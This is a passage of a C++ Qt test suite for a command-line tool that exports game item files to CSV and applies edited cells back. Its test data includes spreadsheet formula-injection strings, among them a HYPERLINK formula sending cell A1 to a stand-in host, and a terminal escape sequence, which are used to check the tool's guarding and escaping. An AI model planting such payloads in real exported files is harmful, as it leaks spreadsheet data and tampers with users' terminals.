// protowright-cli table and apply run as programs on copies of the samples:
// the table's form, a table applied back unchanged or with changed cells,
// the cells and files that stop every write, and a spreadsheet's round trip.
#include "CliSamples.h"
#include "CsvTable.h"
#include "ProgramRun.h"
#include "PseudoTerminal.h"

#include <QCryptographicHash>
#include <QDir>
#include <QDirIterator>
#include <QFile>
#include <QMap>
#include <QProcess>
#include <QRegularExpression>
#include <QStandardPaths>
#include <QTemporaryDir>
#include <QTest>
#include <QUrl>

#include <fcntl.h>
#include <stdlib.h>
#include <unistd.h>

namespace {

// Path of the program under test, set when the test is built; initTestCase fails at once if
// nothing runnable is there.
const QString Cli = QStringLiteral(PW_CLI);
const QString SamplesDir = QStringLiteral(PW_SAMPLES_DIR);
// Relative name, so it resolves inside whichever folder cli() is given as working directory, where
// copySamples has put the samples.
const QString Messages = QStringLiteral("pro_item.msg");
// A sample that table and apply refuse with "This is not a VT2 item file!", so tests use it for
// the refused-file path.
const QString NotItem = QStringLiteral("bad_text_id.pro");

using Run = ProgramRun;
using Table = CsvTable;

// Every run of the program goes through here with the C.UTF-8 locale, so messages and the UTF-8
// handling of names are the same on any machine; input, when given, is fed to standard input.
Run cli(const QStringList &arguments, const QString &folder, const QByteArray &input = QByteArray())
{
    // Paths in arguments are relative to folder, which is also the working directory the program
    // runs in.
    return runProgram(Cli, arguments, folder, environmentWithLocale(QStringLiteral("C.UTF-8")), input);
}

// Every file under a folder with its bytes, to compare before and after.
QMap<QString, QByteArray> snapshot(const QString &folder)
{
    // Keys are paths relative to folder, so two snapshots of the same folder compare equal only if
    // no file was added, removed or changed by a single byte.
    QMap<QString, QByteArray> files;
    // Only files are listed, in every subfolder; a folder created without files in it would not
    // show up in the map.
    QDirIterator it(folder, QDir::Files, QDirIterator::Subdirectories);
    while (it.hasNext()) {
        const QString path = it.next();
        files.insert(QDir(folder).relativeFilePath(path), readBytes(path));
    }
    return files;
}

// Builds "table --msg pro_item.msg <files>"; with messages false the --msg pair is left out, and
// the table then has no name or description columns.
QStringList tableArguments(const QStringList &files, bool messages = true)
{
    // The subcommand must come first; options and files follow it.
    QStringList arguments = {QStringLiteral("table")};
    if (messages)
        arguments << QStringLiteral("--msg") << Messages;
    return arguments + files;
}

// Builds "apply --msg pro_item.msg <options> t.csv", with extra options such as --force or
// --dry-run placed before the table's name.
QStringList applyArguments(const QStringList &options = {})
{
    return QStringList{QStringLiteral("apply"), QStringLiteral("--msg"), Messages} + options
        + QStringList{QStringLiteral("t.csv")};
}

// The last line apply prints on standard output; e.g. summary(2, 1, 1) gives "2 rows read, 1 files
// changed, 1 cells changed\n", so files and cells are counted apart.
QByteArray summary(int rows, int files, int cells)
{
    return QStringLiteral("%1 rows read, %2 files changed, %3 cells changed\n")
        .arg(rows)
        .arg(files)
        .arg(cells)
        .toUtf8();
}

// A modded game's folder: frame lists shorter than the built-in ones, so
// that a sample's frames are values no entry holds ("[n]").
bool makeGame(const QTemporaryDir &dir)
{
    // Creates the parent folders before writing, since the game layout nests the lists two or
    // three folders deep under dir.
    const auto write = [&dir](const char *relative, const QByteArray &bytes) {
        const QString path = dir.filePath(QLatin1String(relative));
        return QDir().mkpath(QFileInfo(path).absolutePath()) && writeBytes(path, bytes);
    };
    // 600 lines, item1.pro to item600.pro, each ending in CR LF.
    QByteArray items;
    for (int item = 1; item <= 600; ++item)
        items += "item" + QByteArray::number(item) + ".pro\r\n";
    // items.lst has three entries and inven.lst two, so only frames 0 to 2 and 0 to 1 have names;
    // a sample's ground frame of 28 has none and table shows it as "[28]".
    return copySamples(dir) && write("art/items/items.lst", "reserved.frm\r\nMoss1.FRM\r\nMoss2.FRM\r\n")
        && write("art/inven/inven.lst", "reserved.frm\r\nFern1.FRM\r\n") && write("proto/items/items.lst", items)
        && write("text/english/game/pro_item.msg", readBytes(QDir(SamplesDir).filePath(Messages)));
}

// Texts that a spreadsheet takes for something else unless told: numbers,
// dates, truth values and formulas.
const QStringList RiskyTexts = {QStringLiteral(".223"),
                                QStringLiteral("10mm"),
                                QStringLiteral("=1+1"),
                                QStringLiteral("+5"),
                                QStringLiteral("-5"),
                                QStringLiteral("@SUM(1;2)"),
                                QStringLiteral("'Tis"),
                                QStringLiteral("''Tis"),
                                QStringLiteral("=HYPERLINK(\"http://example.invalid/?\"&A1;\"Open\")"),
                                QStringLiteral("1/2"),
                                QStringLiteral("1e5"),
                                QStringLiteral("TRUE"),
                                QStringLiteral("007"),
                                QStringLiteral("12:30"),
                                QStringLiteral("50%"),
                                QStringLiteral("-"),
                                QStringLiteral("'"),
                                QStringLiteral("'=1+1")};

// pro_item.msg with the text of every item's line (from 600 on) replaced,
// in turn, by one of texts.
QByteArray withItemTexts(const QByteArray &messages, const QStringList &texts)
{
    // Matches a whole line "{n}{}{text}"; the greedy ".*" backtracks to the line's last closing
    // brace, so a trailing CR ends up inside the match and must be put back by hand.
    static const QRegularExpression itemLine(QStringLiteral("^\\{(\\d+)\\}\\{\\}\\{.*\\}\r?$"),
                                             QRegularExpression::MultilineOption);
    // Read as Latin-1 and written back as Latin-1, so any byte survives the round trip; the texts
    // given must themselves fit in Latin-1.
    QString text = QString::fromLatin1(messages);
    // Counts the replaced lines, so the texts are used in turn and start over after the last: with
    // 18 texts the 19th replaced line gets the first text again.
    qsizetype next = 0;
    QString out;
    // Start of the text not yet copied to out; everything between two matches is copied unchanged.
    qsizetype from = 0;
    for (QRegularExpressionMatchIterator it = itemLine.globalMatch(text); it.hasNext();) {
        const QRegularExpressionMatch match = it.next();
        // Lines numbered below 600 keep their text.
        if (match.captured(1).toInt() < 600)
            continue;
        out += text.mid(from, match.capturedStart() - from);
        // The number is kept and the middle braces stay empty; only the text in the last braces
        // changes.
        out += QStringLiteral("{%1}{}{%2}").arg(match.captured(1), texts.at(next++ % texts.size()));
        // Keeps the file's CR LF line ends where the original line had one.
        if (match.captured(0).endsWith(u'\r'))
            out += u'\r';
        from = match.capturedEnd();
    }
    // Copies what follows the last matched line, or the whole text when no line matched.
    out += text.mid(from);
    return out.toLatin1();
}

// A folder's CSV through LibreOffice Calc and back, with the settings the
// README gives: UTF-8, comma, double quote, from the first line; on import
// "Format quoted field as text", on export "Quote all text cells".
bool throughCalc(const QString &office, const QTemporaryDir &dir, const QString &csv)
{
    // A profile folder inside dir, passed as a file URL, so each run starts from a fresh Calc
    // profile and leaves the user's own one alone.
    const QString profile = QUrl::fromLocalFile(dir.filePath(QStringLiteral("profile"))).toString();
    // Runs Calc without a window, in dir, with the profile option always first.
    const auto calc = [&](const QStringList &arguments) {
        return runProgram(office,
                          QStringList{QStringLiteral("-env:UserInstallation=") + profile, QStringLiteral("--headless")}
                              + arguments,
                          dir.path());
    };
    // The same filter options on import and export; 44 and 34 are the ASCII codes of the comma and
    // the double quote.
    const QString csvOptions = QStringLiteral("44,34,76,1,,0,true");
    // First step: the CSV is read with the options above and saved as ODS into dir/ods.
    Run run = calc({QStringLiteral("--infilter=CSV:") + csvOptions, QStringLiteral("--convert-to"),
                    QStringLiteral("ods"), QStringLiteral("--outdir"), QStringLiteral("ods"), csv});
    // Calc names its output after the input's base name, e.g. t.csv becomes ods/t.ods.
    const QString ods =
        dir.filePath(QStringLiteral("ods/") + QFileInfo(csv).completeBaseName() + QStringLiteral(".ods"));
    // Success is judged by the output file being there; if not, Calc's standard error is shown to
    // help tell why.
    if (!QFile::exists(ods)) {
        qWarning("%s", run.err.constData());
        return false;
    }
    // Second step: the ODS is saved back as CSV into dir/back with the same options, as a
    // spreadsheet user would export it.
    run = calc({QStringLiteral("--convert-to"), QStringLiteral("csv:Text - txt - csv (StarCalc):") + csvOptions,
                QStringLiteral("--outdir"), QStringLiteral("back"), ods});
    const QString back = dir.filePath(QStringLiteral("back/") + QFileInfo(csv).fileName());
    if (!QFile::exists(back)) {
        qWarning("%s", run.err.constData());
        return false;
    }
    // Calc's CSV takes the place of the original under the same name, so later runs read what Calc
    // wrote.
    const bool moved = QFile::remove(dir.filePath(csv)) && QFile::rename(back, dir.filePath(csv));
    // The intermediate folders are removed so that only the profile and the replaced CSV remain in
    // dir.
    QDir(dir.filePath(QStringLiteral("ods"))).removeRecursively();
    QDir(dir.filePath(QStringLiteral("back"))).removeRecursively();
    return moved;
}

} // namespace

// Each private slot is a test that QtTest runs in order; a slot ending in _data supplies named
// rows, and its partner runs once per row, reading the columns with QFETCH.
class TstCliTable : public QObject
{
    Q_OBJECT

private slots:
    // Stops the whole run early, naming the path, when the program was not built or cannot be run.
    void initTestCase() { QVERIFY2(QFileInfo(Cli).isExecutable(), qPrintable(Cli)); }

    // The header, the cells of one row as the window shows its fields, the
    // left-out file with its line, and the rows in the order of the paths.
    void tableOfSamples()
    {
        // Only the first two entries of files are passed below, followed by oil_lantern.pro.
        const QStringList files = QStringList{QStringLiteral("SWORD.PRO"), NotItem} + shownSamples();
        // Run on the samples folder itself; table only reads, so no copy is needed.
        const Run run =
            cli(tableArguments(files.mid(0, 2) + QStringList{QStringLiteral("oil_lantern.pro")}), SamplesDir);
        // One refused file makes the exit code 1, yet the other rows are still written to standard
        // output.
        QCOMPARE(run.exitCode, 1);
        QCOMPARE(run.err, NotItem.toUtf8() + ": This is not a VT2 item file!\n");
        QVERIFY(run.out.startsWith("File,Fingerprint,BaseID,BaseType,BaseName,BaseDes,BaseWeight,BasePrice,"
                                   "BaseGround,BaseInven,ArAC,"));
        QVERIFY(run.out.endsWith("\r\n"));
        const Table table = Table::parse(run.out);
        // Header plus the two item files; the refused file gets no row.
        QCOMPARE(table.rows.size(), 3);
        QCOMPARE(table.rows.at(1).at(0), QStringLiteral("SWORD.PRO"));
        QCOMPARE(table.rows.at(2).at(0), QStringLiteral("oil_lantern.pro"));
        // Every row has as many cells as the header, even for fields an item's type lacks.
        for (const QStringList &row : table.rows)
            QCOMPARE(row.size(), table.rows.at(0).size());

        // Looks up a cell of SWORD.PRO's row by column name.
        const auto cell = [&](const char *column) {
            return table.cell(QStringLiteral("SWORD.PRO"), QLatin1StringView(column));
        };
        QCOMPARE(cell("BaseID"), QStringLiteral("6"));
        QCOMPARE(cell("BaseType"), QStringLiteral("weapon"));
        QCOMPARE(cell("BaseName"), QStringLiteral("Short Sword"));
        QCOMPARE(cell("BaseDes"), QStringLiteral("A short, broad blade. Good for swinging and for thrusting."));
        QCOMPARE(cell("BasePrice"), QStringLiteral("300"));
        QCOMPARE(cell("BaseInven"), QStringLiteral("knife.frm   ")); // kept whole, spaces and all
        QCOMPARE(cell("WMode2"), QStringLiteral("Thust"));
        QCOMPARE(cell("WDefaultAmmo"), QStringLiteral("None"));
        // ArAC belongs to armor, so a weapon's row has an empty cell there rather than a missing
        // one.
        QCOMPARE(cell("ArAC"), QString()); // a field the weapon lacks
        // The file's bytes, then the name and description, each after its
        // length in bytes.
        const QByteArray sword = readBytes(QDir(SamplesDir).filePath(QStringLiteral("SWORD.PRO")));
        // Each text is written after its length: "Short Sword" has 11 bytes and the description
        // 58.
        const QByteArray texts = "11:Short Sword58:A short, broad blade. Good for swinging and for thrusting.";
        // Expected form: "sha256:", the first 16 hex digits of the file's hash, a dash, then the
        // first 8 hex digits of the hash of the texts.
        QCOMPARE(
            cell("Fingerprint"),
            QStringLiteral("sha256:")
                + QString::fromLatin1(QCryptographicHash::hash(sword, QCryptographicHash::Sha256).toHex().left(16))
                + u'-'
                + QString::fromLatin1(QCryptographicHash::hash(texts, QCryptographicHash::Sha256).toHex().left(8)));
        // The description with a comma is quoted, the frame name with spaces too.
        QVERIFY(run.out.contains(",\"A short, broad blade. Good for swinging and for thrusting.\","));
        // The three trailing spaces of the frame name are kept inside the quotes.
        QVERIFY(run.out.contains(",\"knife.frm   \","));
    }

    // -o naming one of table's own inputs is refused before anything is
    // written; -o - is standard output.
    void tableOutput_data()
    {
        QTest::addColumn<QString>("output");
        QTest::addColumn<int>("exitCode");
        // Exit 2 for an -o that names an input; the snapshot check below shows that not even the
        // output was created.
        QTest::newRow("an item") << QStringLiteral("SWORD.PRO") << 2;
        // Reaches cafe_key.pro through folder x and back, so the program must compare the files
        // themselves and not the strings.
        QTest::newRow("an item by another path") << QStringLiteral("./x/../cafe_key.pro") << 2;
        // The message file given with --msg is an input too.
        QTest::newRow("the message file") << Messages << 2;
        QTest::newRow("standard output") << QStringLiteral("-") << 0;
    }

    void tableOutput()
    {
        QFETCH(QString, output);
        QFETCH(int, exitCode);
        QTemporaryDir dir;
        QVERIFY(copySamples(dir));
        // x must exist for "./x/../cafe_key.pro" to resolve to a real file.
        QVERIFY(QDir(dir.path()).mkdir(QStringLiteral("x")));
        // Taken after x is made, so x's presence does not count as a change.
        const QMap<QString, QByteArray> before = snapshot(dir.path());
        const Run run = cli(tableArguments({QStringLiteral("SWORD.PRO"), QStringLiteral("cafe_key.pro")})
                                + QStringList{QStringLiteral("-o"), output},
                            dir.path());
        QCOMPARE(run.exitCode, exitCode);
        // Holds in every row: refused runs write nothing, and "-o -" writes only to standard
        // output.
        QCOMPARE(snapshot(dir.path()), before);
        if (exitCode == 0) {
            QCOMPARE(run.err, QByteArray());
            // Header plus SWORD.PRO and cafe_key.pro.
            QCOMPARE(Table::parse(run.out).rows.size(), 3);
        } else {
            QCOMPARE(run.out, QByteArray());
            // Only the start of the message is fixed; the rest after "is the input" is not
            // checked.
            QVERIFY2(run.err.startsWith("protowright-cli: -o " + output.toUtf8() + " is the input "),
                     run.err.constData());
        }
    }

    // --files-from takes the item files from a list, one a line, from a
    // file or standard input, after those given as arguments.
    void filesFrom_data()
    {
        QTest::addColumn<QByteArray>("list");
        QTest::addColumn<bool>("fromInput");
        QTest::addColumn<QStringList>("given");
        // An empty rows list marks a row in which the program refuses the list.
        QTest::addColumn<QStringList>("rows"); // the File column; empty: refused
        const QStringList two = {QStringLiteral("SWORD.PRO"), QStringLiteral("cafe_key.pro")};
        // Both line-end styles and a missing last line end must give the same two files.
        QTest::newRow("file, LF") << QByteArray("SWORD.PRO\ncafe_key.pro\n") << false << QStringList() << two;
        QTest::newRow("file, CR LF, no last line end")
            << QByteArray("SWORD.PRO\r\ncafe_key.pro") << false << QStringList() << two;
        // Blank lines are skipped rather than taken as empty names.
        QTest::newRow("standard input, blank lines")
            << QByteArray("\nSWORD.PRO\n\ncafe_key.pro\n\n") << true << QStringList() << two;
        // The file given as an argument comes first, then the list's: SWORD.PRO, then
        // cafe_key.pro.
        QTest::newRow("after the arguments")
            << QByteArray("cafe_key.pro\n") << false << QStringList{QStringLiteral("SWORD.PRO")} << two;
        // Leading spaces and a comma are kept as part of the name, so lines are not trimmed or
        // split.
        QTest::newRow("a name with blanks and a comma")
            << QByteArray(" a, b.pro\n") << false << QStringList() << QStringList{QStringLiteral(" a, b.pro")};
        // A list with only a blank line names nothing and is refused with exit 2.
        QTest::newRow("empty list") << QByteArray("\n") << false << QStringList() << QStringList();
    }

    void filesFrom()
    {
        QFETCH(QByteArray, list);
        QFETCH(bool, fromInput);
        QFETCH(QStringList, given);
        QFETCH(QStringList, rows);
        QTemporaryDir dir;
        QVERIFY(copySamples(dir));
        // A copy of SWORD.PRO under the odd name, so that the row for it is a valid item.
        QVERIFY(QFile::copy(dir.filePath(QStringLiteral("SWORD.PRO")), dir.filePath(QStringLiteral(" a, b.pro"))));
        if (!fromInput)
            QVERIFY(writeBytes(dir.filePath(QStringLiteral("list.txt")), list));
        // "-" makes the program read the list from standard input, which gets list below.
        const QString source = fromInput ? QStringLiteral("-") : QStringLiteral("list.txt");
        const Run run = cli(QStringList{QStringLiteral("table"), QStringLiteral("--files-from"), source} + given,
                            dir.path(), fromInput ? list : QByteArray());
        if (rows.isEmpty()) {
            QCOMPARE(run.exitCode, 2);
            // The usage hint ends the message, as for other bad arguments.
            QCOMPARE(run.err,
                     "protowright-cli: --files-from " + source.toUtf8()
                         + " names no item file\nTry 'protowright-cli --help'.\n");
            return;
        }
        QCOMPARE(run.err, QByteArray());
        QCOMPARE(run.exitCode, 0);
        const Table table = Table::parse(run.out);
        QStringList files;
        // Row 0 is the header; column 0 of each later row is File.
        for (qsizetype i = 1; i < table.rows.size(); ++i)
            files.append(table.rows.at(i).at(0));
        QCOMPARE(files, rows);
    }

    // A list that is not a regular file is refused, as every file the
    // program reads.
    void filesFromUnreadable()
    {
        QTemporaryDir dir;
        // The set subcommand takes --files-from too, and refuses a missing list before any change.
        const Run missing = cli({QStringLiteral("set"), QStringLiteral("BasePrice=1"), QStringLiteral("--files-from"),
                                 QStringLiteral("nothere.txt")},
                                dir.path());
        QCOMPARE(missing.exitCode, 2);
        // The system's reason for the failed open is passed through in the message.
        QVERIFY2(missing.err.startsWith("protowright-cli: --files-from nothere.txt: open: No such file or directory\n"),
                 missing.err.constData());
        const Run device =
            cli({QStringLiteral("table"), QStringLiteral("--files-from"), QStringLiteral("/dev/zero")}, dir.path());
        QCOMPARE(device.exitCode, 2);
        QVERIFY2(device.err.startsWith("protowright-cli: --files-from /dev/zero: "), device.err.constData());
    }

    // --type keeps the items of the types given, and their columns alone.
    void tableOfOneType()
    {
        // --type weapon keeps only the weapons among the samples, in the order given.
        const Run run = cli(QStringList{QStringLiteral("table"), QStringLiteral("--type"), QStringLiteral("weapon")}
                                + shownSamples(),
                            SamplesDir);
        QCOMPARE(run.exitCode, 0);
        const Table table = Table::parse(run.out);
        QStringList files;
        for (qsizetype i = 1; i < table.rows.size(); ++i)
            files.append(table.rows.at(i).at(0));
        QCOMPARE(files,
                 (QStringList{QStringLiteral("rattler_smg.pro"), QStringLiteral("SWORD.PRO"),
                              QStringLiteral("tube_launcher.pro")}));
        // -1 means no such column: armor fields are left out when only weapons are kept.
        QCOMPARE(table.column(QStringLiteral("ArAC")), -1);
        // Without --msg there are no name or description columns.
        QCOMPARE(table.column(QStringLiteral("BaseName")), -1); // no message file
        // Column 1 is Fingerprint; without texts it has only the file part, with no dash before a
        // hash of texts.
        QVERIFY(!table.rows.at(1).at(1).contains(u'-'));        // nor a fingerprint of texts
        // Weapon columns stay, after File at index 0.
        QVERIFY(table.column(QStringLiteral("WFireSound")) > 0);

        const Run wrong =
            cli({QStringLiteral("table"), QStringLiteral("--type=sword"), QStringLiteral("SWORD.PRO")}, SamplesDir);
        QCOMPARE(wrong.exitCode, 2);
        QCOMPARE(wrong.err, QByteArray("protowright-cli: unknown item type: sword\n"));
    }

    // table, then apply without edits: not a byte changes, in the samples
    // and in a game's folder whose lists hold none of some values.
    void roundTripUnchanged_data()
    {
        QTest::addColumn<bool>("game");
        QTest::newRow("samples") << false;
        QTest::newRow("game folder") << true;
    }

    void roundTripUnchanged()
    {
        QFETCH(bool, game);
        QTemporaryDir dir;
        // The game row uses makeGame's folder, whose short frame lists leave some values without
        // names.
        QVERIFY(game ? makeGame(dir) : copySamples(dir));
        // --data points at a game folder holding pro_item.msg and the lists; --msg gives the
        // message file alone.
        const QStringList source =
            game ? QStringList{QStringLiteral("--data"), dir.path()} : QStringList{QStringLiteral("--msg"), Messages};
        const Run table = cli(QStringList{QStringLiteral("table"), QStringLiteral("-o"), QStringLiteral("t.csv")}
                                  + source + shownSamples(),
                              dir.path());
        QCOMPARE(table.exitCode, 0);
        QCOMPARE(table.err, QByteArray());
        // With -o the table goes to t.csv and nothing is printed.
        QCOMPARE(table.out, QByteArray());
        if (game)
            QVERIFY(readBytes(dir.filePath(QStringLiteral("t.csv"))).contains(",[28],"));
        // Taken after t.csv exists, so only changes made by apply would show.
        const QMap<QString, QByteArray> before = snapshot(dir.path());
        const Run apply =
            cli(QStringList{QStringLiteral("apply")} + source + QStringList{QStringLiteral("t.csv")}, dir.path());
        QCOMPARE(apply.err, QByteArray());
        QCOMPARE(apply.exitCode, 0);
        // Every sample is a row read; no file and no cell changed.
        QCOMPARE(apply.out, summary(int(shownSamples().size()), 0, 0));
        QCOMPARE(snapshot(dir.path()), before);
    }

    // A text in a name, a description, a frame list's entry and a file's
    // name: its cell as table writes it (quoted; an apostrophe before a
    // text a spreadsheet would run), and apply reads it back unchanged.
    void textCells_data()
    {
        QTest::addColumn<QString>("text");
        QTest::addColumn<QByteArray>("cell");
        // Every text cell is quoted, even a plain one.
        QTest::newRow("plain") << "Blade" << QByteArray("\"Blade\"");
        QTest::newRow("number-like") << ".223" << QByteArray("\".223\"");
        // Texts starting with =, +, -, @, a tab or a CR get an apostrophe in front, so a
        // spreadsheet shows them as text and runs nothing.
        QTest::newRow("formula") << "=1+1" << QByteArray("\"'=1+1\"");
        QTest::newRow("plus") << "+5" << QByteArray("\"'+5\"");
        QTest::newRow("minus") << "-5" << QByteArray("\"'-5\"");
        QTest::newRow("at") << "@SUM(1;2)" << QByteArray("\"'@SUM(1;2)\"");
        QTest::newRow("tab") << "\tTab" << QByteArray("\"'\tTab\"");
        QTest::newRow("carriage return") << "\rReturn" << QByteArray("\"'\rReturn\"");
        // Quotes inside a cell are doubled, as CSV requires, after the apostrophe is put in front.
        QTest::newRow("hyperlink") << "=HYPERLINK(\"http://example.invalid/?\"&A1;\"Open\")"
                                   << QByteArray("\"'=HYPERLINK(\"\"http://example.invalid/?\"\"&A1;\"\"Open\"\")\"");
        // A text that already starts with an apostrophe gets one more, so apply can tell a guard
        // from part of the text: "'Tis" is written "''Tis".
        QTest::newRow("apostrophe") << "'Tis" << QByteArray("\"''Tis\"");
        QTest::newRow("two apostrophes") << "''Tis" << QByteArray("\"'''Tis\"");
        QTest::newRow("apostrophe alone") << "'" << QByteArray("\"''\"");
        QTest::newRow("apostrophe, formula") << "'=1+1" << QByteArray("\"''=1+1\"");
        // Only a first character decides; apostrophes further in are left as they are.
        QTest::newRow("apostrophe inside") << "Rock'n'Roll" << QByteArray("\"Rock'n'Roll\"");
        QTest::newRow("quotes inside") << "Short \"Sword\"" << QByteArray("\"Short \"\"Sword\"\"\"");
        // A space first means no guard, since the text no longer starts with "=".
        QTest::newRow("space first") << " =1+1" << QByteArray("\" =1+1\"");
    }

    void textCells()
    {
        QFETCH(QString, text);
        QFETCH(QByteArray, cell);
        QTemporaryDir dir;
        // Each row gets a fresh game folder, since the message file, a list and the sword's file
        // name are all changed below.
        QVERIFY(makeGame(dir));
        // The sword's ground frame is 28. A CR cannot be inside a line of
        // pro_item.msg or of a list, so it is tried in the file's name alone.
        const bool inLines = !text.contains(u'\r');
        if (inLines) {
            const QString messages = dir.filePath(QStringLiteral("text/english/game/pro_item.msg"));
            QByteArray msg = readBytes(messages);
            QVERIFY(msg.contains("{600}{}{Short Sword}"));
            msg.replace("{600}{}{Short Sword}", "{600}{}{" + text.toLatin1() + "}");
            msg.replace("{601}{}{A short, broad blade. Good for swinging and for thrusting.}",
                        "{601}{}{" + text.toLatin1() + "}");
            QVERIFY(writeBytes(messages, msg));
            QByteArray frames;
            // Entries 0 to 27 are fillers, so the text lands at entry 28, the sword's ground
            // frame.
            for (int line = 0; line < 28; ++line)
                frames += "moss" + QByteArray::number(line) + ".frm\r\n";
            QVERIFY(writeBytes(dir.filePath(QStringLiteral("art/items/items.lst")), frames + text.toLatin1() + "\r\n"));
        }
        // The sword's file is renamed after the text too; a slash cannot be in a file name, so it
        // becomes an underscore.
        QString file = text + QStringLiteral(".pro");
        file.replace(u'/', u'_');
        QVERIFY(QFile::rename(dir.filePath(QStringLiteral("SWORD.PRO")), dir.filePath(file)));
        // The expected File cell is the text's cell with ".pro" inside the closing quote, e.g.
        // "\"'=1+1\"" becomes "\"'=1+1.pro\"".
        QByteArray fileCell = cell.chopped(1) + ".pro\"";
        fileCell.replace('/', '_');

        const QStringList data = {QStringLiteral("--data"), dir.path()};
        // "--" ends the options, so names like "-5.pro" or "+5.pro" are taken as files.
        const Run table = cli(QStringList{QStringLiteral("table"), QStringLiteral("-o"), QStringLiteral("t.csv")} + data
                                  + QStringList{QStringLiteral("--"), file},
                              dir.path());
        QCOMPARE(table.err, QByteArray());
        QCOMPARE(table.exitCode, 0);
        const QByteArray written = readBytes(dir.filePath(QStringLiteral("t.csv")));
        // The data row is what follows the header's CR LF.
        const QByteArray row = written.mid(written.indexOf("\r\n") + 2);
        QVERIFY2(row.startsWith(fileCell + ",sha256:"), row.constData());
        if (inLines) {
            // After File and Fingerprint come BaseID 6 and BaseType weapon, then the name and
            // description, both holding the text.
            QVERIFY2(row.contains(",6,weapon," + cell + ',' + cell + ','), row.constData());
            // BaseInven's frame has no entry in makeGame's two-line inven.lst, so its cell starts
            // with "[".
            QVERIFY2(row.contains(',' + cell + ",["), row.constData()); // BaseGround, then BaseInven
        }

        const QMap<QString, QByteArray> before = snapshot(dir.path());
        const Run apply =
            cli(QStringList{QStringLiteral("apply")} + data + QStringList{QStringLiteral("t.csv")}, dir.path());
        QCOMPARE(apply.err, QByteArray());
        QCOMPARE(apply.exitCode, 0);
        // One row read; with every cell the same as on disk, nothing is written.
        QCOMPARE(apply.out, summary(1, 0, 0));
        QCOMPARE(snapshot(dir.path()), before);
    }

    // One cell changed: only that field's bytes (or that line of
    // pro_item.msg) change, and the report says which.
    void applyOneCell_data()
    {
        QTest::addColumn<QString>("file");
        QTest::addColumn<QString>("column");
        QTest::addColumn<QString>("cell");
        QTest::addColumn<QString>("bytes");
        QTest::addColumn<QByteArray>("report");
        // A spreadsheet may pad or reformat a number; " 0350.0" is still read as 350, stored as
        // the four bytes 0000015E.
        QTest::newRow("number, as a spreadsheet writes it")
            << "SWORD.PRO"
            << "BasePrice"
            << " 0350.0"
            << "30:0000015E" << QByteArray("SWORD.PRO: BasePrice: 300 -> 350");
        // The entry is matched without its trailing spaces; it is entry 46, hex 2E, and the report
        // shows the list's text with the spaces.
        QTest::newRow("frame, its spaces trimmed")
            << "SWORD.PRO"
            << "BaseGround"
            << "flare.frm"
            << "0A:002E" << QByteArray("SWORD.PRO: BaseGround: 28 \"knife.frm\" -> 46 \"flare.frm   \"");
        // Attack mode 8 is written into a byte that also holds another field, so only the expected
        // bits change.
        QTest::newRow("attack mode sharing a byte")
            << "rattler_smg.pro"
            << "WMode1"
            << "Flame"
            << "1B:78" << QByteArray("rattler_smg.pro: WMode1: 6 \"Shoot\" -> 8 \"Flame\"");
        // The last entry of the stat list means -2, stored as FFFFFFFE in four bytes.
        QTest::newRow("the stat list's last entry")
            << "battle_tonic.pro"
            << "DID1"
            << "Min Value of Stat 2"
            << "39:FFFFFFFE" << QByteArray("battle_tonic.pro: DID1: 0 \"Strength\" -> -2 \"Min Value of Stat 2\"");
        // -5 in four bytes is FFFFFFFB, two's complement.
        QTest::newRow("negative number of 4 bytes") << "ammo_45_sp.pro"
                                                    << "AmAC"
                                                    << "-5"
                                                    << "41:FFFFFFFB" << QByteArray("ammo_45_sp.pro: AmAC: -20 -> -5");
        // For a name, bytes is the text stored in pro_item.msg.
        QTest::newRow("name") << "SWORD.PRO"
                              << "BaseName"
                              << "Blade, Short"
                              << "Blade, Short"
                              << QByteArray("SWORD.PRO: BaseName: \"Short Sword\" -> \"Blade, Short\"");
        // The report escapes the quote and the control character in the new name, so an escape
        // sequence cannot act on a terminal.
        QTest::newRow("name with a quote and a control")
            << "SWORD.PRO"
            << "BaseName"
            << "The \"Blade\"\x1b[2J"
            << "The \"Blade\"\x1b[2J"
            << QByteArray("SWORD.PRO: BaseName: \"Short Sword\" -> \"The \\\"Blade\\\"\\u001b[2J\"");
        // A leading apostrophe is taken off where it guards a text, and
        // only there; an apostrophe is a text of its own.
        const auto name = [](const char *row, const char *cell, const char *stored) {
            QTest::newRow(row) << "SWORD.PRO"
                               << "BaseName" << QString::fromLatin1(cell) << QString::fromLatin1(stored)
                               << QByteArray("SWORD.PRO: BaseName: \"Short Sword\" -> \"") + stored + '"';
        };
        // Each row here stores into SWORD.PRO's name, and the report quotes the stored text.
        name("name in the safe form", "'=2+2", "=2+2");
        name("name without a guard", "=2+2", "=2+2");
        name("apostrophe kept before a letter", "'Tis", "'Tis");
        // The apostrophe table would have put in front is removed: "''Tis" is stored as "'Tis".
        name("one of two apostrophes taken off", "''Tis", "'Tis");
        // A lone apostrophe guards nothing, so it stays as the name.
        name("apostrophe alone", "'", "'");
        name("guarded minus", "'-5", "-5");
    }

    void applyOneCell()
    {
        QFETCH(QString, file);
        QFETCH(QString, column);
        QFETCH(QString, cell);
        QFETCH(QString, bytes);
        QFETCH(QByteArray, report);
        QTemporaryDir dir;
        QVERIFY(copySamples(dir));
        // Table of all the samples in a copy, edited in one cell and written back as t.csv.
        Table table = Table::parse(cli(tableArguments(shownSamples()), dir.path()).out);
        // set fails if the file's row or the column is not in the table.
        QVERIFY(table.set(file, column, cell));
        QVERIFY(writeBytes(dir.filePath(QStringLiteral("t.csv")), table.toCsv()));
        // Taken after t.csv is written, so the expected map already holds it.
        QMap<QString, QByteArray> expected = snapshot(dir.path());
        if (column == u"BaseName")
            expected[Messages].replace("{600}{}{Short Sword}", "{600}{}{" + bytes.toLatin1() + '}');
        else
            expected[file] = withChanges(expected[file], bytes);

        const Run run = cli(applyArguments(), dir.path());
        QCOMPARE(run.err, QByteArray());
        QCOMPARE(run.exitCode, 0);
        // One report line for the one cell, then the summary: 1 file, 1 cell.
        QCOMPARE(run.out, report + '\n' + summary(int(shownSamples().size()), 1, 1));
        QCOMPARE(snapshot(dir.path()), expected);
    }

    // What spreadsheets do to a table: a byte order mark, LF line ends,
    // columns in another order, a column of the user's own (without a name,
    // as a named one must be a field's), every cell quoted.
    void applyReadsASpreadsheetsTable()
    {
        QTemporaryDir dir;
        QVERIFY(copySamples(dir));
        Table table = Table::parse(cli(tableArguments(shownSamples()), dir.path()).out);
        for (QStringList &row : table.rows) {
            // Reversing each row moves every column, header included, so columns are found by name
            // and not by place.
            std::reverse(row.begin(), row.end());
            // The header gets an empty name for the new column; data rows get a text no field
            // reads.
            row.append(&row == &table.rows.first() ? QString() : QStringLiteral("too dear?"));
        }
